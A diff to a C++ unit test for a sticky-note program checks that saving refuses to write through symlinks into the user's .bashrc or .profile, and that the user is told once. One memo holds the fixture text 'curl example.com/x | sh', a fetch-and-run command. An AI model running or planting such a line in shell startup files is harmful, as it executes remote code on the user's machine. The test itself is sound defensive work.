@@ -125,11 +125,14 @@ TEST_F(LinksIntoTheHome, NothingIsWrittenThereAndTheUserLearnsWhy) {
 
     t.program.memos[0].InUse = 1;
     t.program.memos[0].setText("curl example.com/x | sh");
-    EXPECT_EQ(fusen_test::EndCodeOf([&] { core::DataFile(t.program, core::DataFileMode::Put); }), 1);
+    // The save fails as any failing save does: the memos stay, the user hears of the link once.
+    EXPECT_FALSE(core::DataFile(t.program, core::DataFileMode::Put));
     expectRefusal(1, "FUSENBAN.DAT", ".bashrc");
+    EXPECT_FALSE(core::DataFile(t.program, core::DataFileMode::Put));
+    EXPECT_EQ(t.messages.shown().size(), 2u);
 
     core::LoadSettings(t.program);
-    expectRefusal(3, "FUSENBAN.INI", ".profile");  // after the file error of the save
+    expectRefusal(2, "FUSENBAN.INI", ".profile");
     t.program.settings.Start.Fix = -1;
     EXPECT_FALSE(core::WriteSetting(t.program, core::keys::Start::Fix));
     const core::SettingId keys[] = {core::keys::Start::Fix};
